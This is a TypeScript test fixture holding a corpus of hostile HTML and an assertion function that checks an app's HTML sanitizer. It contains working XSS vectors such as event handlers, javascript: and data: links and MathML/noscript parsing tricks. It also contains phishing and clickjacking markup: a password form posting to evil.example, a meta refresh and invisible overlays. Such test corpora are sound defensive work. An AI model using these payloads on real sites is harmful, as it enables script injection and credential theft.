// Hostile HTML for tests of every place where service or member HTML is drawn, and the checks
// that what was drawn is harmless: nothing runs, nothing leads outside but plain web and mail
// links, nothing is positioned, layered or dressed as one of the app's controls.
import { expect } from 'vitest'

/** Set by any script of the corpus that manages to run. */
export const PWNED = '__pwned'
/**
 * Has no quotes and no spaces, so the same text fits a script element, a quoted attribute, the
 * unquoted one in the noscript row and a javascript: address.
 */
const RUN = `window.${PWNED}=1`

/**
 * Pairs of a name and its HTML. Each row also carries the plain text 正文, which the drawing test
 * looks for, so output that was simply emptied does not pass. The embedded-document row writes
 * parent.__pwned by hand, because window inside a frame is the frame's own; a change to PWNED has
 * to be made there too.
 */
export const HOSTILE_HTML: [string, string][] = [
  ['a script element', `<p>正文</p><script>${RUN}</script>`],
  ['a script split by a comment', `<scr<!-- -->ipt>${RUN}</script><p>正文</p>`],
  ['an event attribute on a picture', `<p>正文</p><img src="x" onerror="${RUN}">`],
  ['an event attribute on text', `<p onmouseover="${RUN}" onclick="${RUN}">正文</p>`],
  ['an event on an opened disclosure', `<details open ontoggle="${RUN}"><summary>正文</summary></details>`],
  ['an event on a focused field', `<input autofocus onfocus="${RUN}"><p>正文</p>`],
  ['a video source with an error handler', `<video><source onerror="${RUN}"></video><p>正文</p>`],
  ['SVG with onload', `<svg onload="${RUN}"><circle r="5"/></svg><p>正文</p>`],
  ['an SVG link animated into a script address', `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text y="20">点我</text></a></svg><p>正文</p>`],
  ['an SVG foreign object with a frame', `<svg><foreignObject><iframe src="javascript:${RUN}"></iframe></foreignObject></svg><p>正文</p>`],
  ['SVG use of an outside document', '<svg><use href="https://evil.example/x.svg#a"/></svg><p>正文</p>'],
  ['MathML namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math><p>正文</p>`],
  ['a MathML link', `<math href="javascript:${RUN}"><mi>点</mi></math><p>正文</p>`],
  ['a noscript parsing trick', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript><p>正文</p>`],
  ['a script address on a link', `<p><a href="javascript:${RUN}">正文</a></p>`],
  ['a script address hidden by a tab entity', `<p><a href="jav&#x09;ascript:${RUN}">正文</a></p>`],
  ['a script address in mixed case', `<p><a href=" JaVaScRiPt:${RUN}">正文</a></p>`],
  ['a data address on a link', '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">正文</a></p>'],
  ['a vbscript address', '<p><a href="vbscript:msgbox(1)">正文</a></p>'],
  ['a link without scheme to another host', '<p><a href="//evil.example/">正文</a></p>'],
  ['a link that replaces the app', '<p><a href="https://evil.example/" target="_self">正文</a></p>'],
  ['a link with a ping', '<p><a href="https://ok.example/" ping="https://evil.example/track">正文</a></p>'],
  ['a base address', '<base href="https://evil.example/"><p><a href="/pay">正文</a></p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>正文</p>'],
  ['a form asking for the password', '<form action="https://evil.example/"><input name="pwd" placeholder="请输入密码"><button>登录</button></form><p>正文</p>'],
  ['a button of its own', `<button onclick="${RUN}">立即更新</button><p>正文</p>`],
  ['an embedded document', '<iframe srcdoc="&lt;script&gt;parent.__pwned=1&lt;/script&gt;"></iframe><p>正文</p>'],
  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>正文</p>'],
  ['a style sheet', '<style>.van-dialog__confirm { display: none }</style><p>正文</p>'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>'],
  ['a template', `<template><img src=x onerror="${RUN}"></template><p>正文</p>`],
  ['a transparent link laid over the screen', '<a href="https://evil.example/" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;opacity:0">正文</a>'],
  ['a link dressed as the update button', '<a href="https://evil.example/" style="display:block;background-color:#158beb;color:#fff;padding:12px;text-align:center;border-radius:20px">立即更新</a><p>正文</p>'],
  ['a link dressed with the controls\' own classes', '<a class="van-button van-button--primary van-button--block" href="https://evil.example/">立即更新</a><p>正文</p>'],
  ['a styled text inside a link', '<a href="https://evil.example/"><span style="background-color:#158beb;color:#fff;padding:12px">立即更新</span></a><p>正文</p>'],
  ['an invisible layer over the text', '<div style="position:absolute;inset:0;z-index:10;background:transparent"></div><p>正文</p>'],
  ['text moved over what lies above', '<p style="margin-top:-500px;transform:translateY(-300px);filter:blur(0)">正文</p>'],
  ['a style that fetches', '<p style="background-color: url(https://evil.example/t.png); background-image: url(https://evil.example/t.png)">正文</p>'],
  ['a style escaped to hide a property', '<p style="posi\\tion: fixed; co\\lor: red">正文</p>'],
  ['a positioned picture', '<p>正文</p><img src="https://cdn.example/a.png" style="position:fixed;top:0;width:100%;z-index:9">'],
  ['the app\'s own ids', '<p id="app" name="JSESSIONID">正文</p>'],
]

/**
 * Elements that must be gone altogether, whatever their attributes. A style or link would restyle
 * the whole screen, a base would change where relative addresses lead, and form fields or buttons
 * could pass for the app's controls.
 */
const DANGEROUS_TAGS = 'script,style,link,meta,base,form,input,button,textarea,select,iframe,frame,object,embed,svg,math,template,noscript'
/**
 * Anchored at both ends, so the whole property name has to match: margin-top and background-color
 * pass, while background-image, position, transform and opacity do not.
 */
const STYLE_ALLOWED = /^(?:color|background-color|font-(?:weight|style|size)|text-decoration(?:-line|-color|-style)?|text-align|line-height|(?:margin|padding)(?:-top|-right|-bottom|-left)?|width|max-width|height|display)$/

/** Asserts that the drawn HTML inside `root` is harmless. */
export function expectHarmless(root: Element) {
  // The flag sits on the window, not under root, so a script that ran at any moment before this
  // call shows up here, even if its element has since been removed.
  expect((window as unknown as Record<string, unknown>)[PWNED]).toBeUndefined()
  expect(root.querySelectorAll(DANGEROUS_TAGS)).toHaveLength(0)
  for (const el of Array.from(root.querySelectorAll('*'))) {
    for (const attr of Array.from(el.attributes)) {
      // Matching the prefix instead of a list of event names covers onerror, ontoggle and any
      // other handler.
      expect(attr.name, el.outerHTML).not.toMatch(/^on/i)
      // Attribute values are read with their entities already decoded. The tab row therefore reads
      // "jav", a tab, "ascript:", which this pattern does not match; the href check below is the
      // one that fails it.
      expect(attr.value, el.outerHTML).not.toMatch(/javascript:|vbscript:|data:text/i)
    }
    if (el.hasAttribute('href')) {
      // Any element with an href has to be an HTML link. An SVG link reports its tag name in lower
      // case and a MathML element can carry an href too, so neither passes.
      expect(el.tagName, el.outerHTML).toBe('A')
      // An address has to spell out its scheme: "//evil.example/" and "/pay" fail just as a data
      // address does.
      expect(el.getAttribute('href')).toMatch(/^(?:https?:\/\/|mailto:)/i)
      expect(el.getAttribute('target')).toBe('_blank')
      // Compared as an exact string, so the order of the two words counts. noopener keeps the
      // opened page from reaching back to the app's window.
      expect(el.getAttribute('rel')).toBe('noopener noreferrer')
    }
    // Rejects the row that borrows van-button to look like one of the app's controls.
    for (const c of Array.from(el.classList)) expect(c, el.outerHTML).toMatch(/^ql-/)
    // An id from the HTML could collide with one the app looks up, such as the "app" element it is
    // mounted on.
    expect(el.hasAttribute('id'), el.outerHTML).toBe(false)
    const style = el.getAttribute('style')
    // Only a missing attribute ends the checks here. An empty style goes on, and so still fails
    // inside a link.
    if (style === null) continue
    // A link, and whatever lies inside it, keeps no style of its own.
    expect(el.closest('a'), el.outerHTML).toBeNull()
    // The filter drops the empty piece after a closing semicolon: "color: red;" splits into
    // "color: red" and "".
    for (const decl of style.split(';').filter((d) => d.trim())) {
      const prop = decl.slice(0, decl.indexOf(':')).trim()
      expect(prop, el.outerHTML).toMatch(STYLE_ALLOWED)
      // Sizes and display are left to pictures, so text cannot be stretched into a layer or
      // hidden.
      if (/^(?:width|max-width|height|display)$/.test(prop)) expect(el.tagName).toBe('IMG')
      // Looks at the value as well: url( would fetch from outside, a backslash can disguise a
      // name, and a minus before a digit, as in margin-top:-500px, would pull the text over what
      // lies above.
      expect(decl, el.outerHTML).not.toMatch(/url\(|\\|-\d/)
    }
  }
}

/** Every item of the corpus in one document, as a hostile note or work would carry them. */
export const ALL_HOSTILE_HTML = HOSTILE_HTML.map(([, html]) => html).join('\n')
